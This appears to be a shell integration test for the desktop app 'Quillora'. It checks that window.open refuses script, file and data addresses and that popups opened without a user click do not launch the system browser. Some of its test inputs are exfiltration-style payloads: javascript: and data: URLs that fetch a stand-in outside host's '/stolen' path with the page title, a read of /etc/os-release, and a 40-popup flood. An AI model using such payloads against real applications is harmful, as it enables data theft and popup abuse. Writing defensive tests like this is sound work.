#!/bin/bash
# A script, file or data address asked for as a new window opens nothing and runs nowhere: the
# outside site hears nothing and the browser is not asked. Windows the web application opens after
# a timer, after a request and from a click all reach the one invoice / calendar preview window.
# Outside addresses opened by a script start the browser only once per click, and never without one.
source "$(dirname "$0")/../lib/harness.sh"
PREVIEW='^Quillora – (Rechnung & Beleg|Live-Kalender Vorschau)$'
start_desktop none
start_site
start_other_site 127.0.0.2 outside
outside=$OTHER_SITE
start_app
wait_until 60 window_visible '^Quillora$' || fail "main window did not appear"
page_eval main 'document.title' >/dev/null || fail "the start page does not answer"

for address in "javascript:fetch('$outside/stolen?script&' + document.title)" "file:///etc/os-release" \
               "data:text/html,<script>fetch('$outside/stolen?data')</script>" "about:blank"; do
  quoted=$("$PY" -c 'import json, sys; print(json.dumps(sys.argv[1]))' "$address")
  [ "$(page_eval main "String(window.open($quoted))")" = "null" ] || fail "a window object came back for $address"
done
wait_until 3 window_visible "$PREVIEW" && fail "a refused address opened the preview window"
[ -s "$T/outside.log" ] && fail "the outside site was asked: $(cat "$T/outside.log")"
[ -s "$T/browser.log" ] && fail "the browser was asked: $(cat "$T/browser.log")"
log "ok: script, file, data and blank addresses open no window"

page_run main "setTimeout(() => window.open('/termin?timer'), 300); 'later'"
wait_until 30 window_visible '^Quillora – Live-Kalender Vorschau$' || fail "the window opened after a timer did not appear"
wait_until 20 site_was_asked 'GET /termin?timer' || fail "the calendar preview was not loaded"
page_run main "fetch('/v1/workstation').then(() => window.open('/rechnung?fetched')); 'later'"
wait_until 30 window_visible '^Quillora – Rechnung & Beleg$' || fail "the window opened after a request did not appear"
wait_until 20 site_was_asked 'GET /rechnung?fetched' || fail "the invoice opened after a request was not loaded"
page_eval main "document.getElementById('area').innerHTML = '<a target=_blank href=\"/rechnung?click\" style=\"position:fixed;left:0;top:0;width:800px;height:400px;display:block;font-size:48px\">Rechnung</a>';
  'ready'" >/dev/null || fail "no link added"
activate_window '^Quillora$'
click_in_window '^Quillora$' 200 200
wait_until 20 site_was_asked 'GET /rechnung?click' || fail "the invoice link clicked by the user was not loaded"
[ "$(window_count "$PREVIEW")" -eq 1 ] || fail "$(window_count "$PREVIEW") preview windows"
[ -s "$T/browser.log" ] && fail "the browser was asked: $(cat "$T/browser.log")"
[ "$(page_eval main 'location.href')" = "http://127.0.0.1:8765/" ] || fail "the main page did not stay"
log "ok: windows opened after a timer, after a request and by a click reach the preview window"
page_run main "for (let i = 0; i < 40; i++) window.open('$outside/werbung?' + i); report('opened 40')"
wait_until 20 site_reported 'opened 40' || fail "the page did not open its windows"
sleep 2
[ -s "$T/browser.log" ] && fail "windows opened without a click started the browser: $(wc -l < "$T/browser.log")"
log "ok: 40 outside windows opened without a click start no browser"

page_eval main "document.getElementById('area').innerHTML = '<button id=more style=\"position:fixed;left:0;top:0;width:800px;height:400px;font-size:48px\">Mehr</button>';
  document.getElementById('more').onclick = () => { for (let i = 0; i < 40; i++) window.open('$outside/werbung?click' + i); };
  'ready'" >/dev/null || fail "no button added"
activate_window '^Quillora$'
click_in_window '^Quillora$' 200 200
wait_until 20 test -s "$T/browser.log" || fail "the click's outside window did not start the browser"
sleep 2
[ "$(wc -l < "$T/browser.log")" -eq 1 ] || fail "one click started the browser $(wc -l < "$T/browser.log") times"
grep -qxF "$outside/werbung?click0" "$T/browser.log" || fail "the browser got: $(cat "$T/browser.log")"
[ -s "$T/outside.log" ] && fail "the outside site was asked: $(cat "$T/outside.log")"
log "ok: a click that opens 40 outside windows starts the browser once"
pass
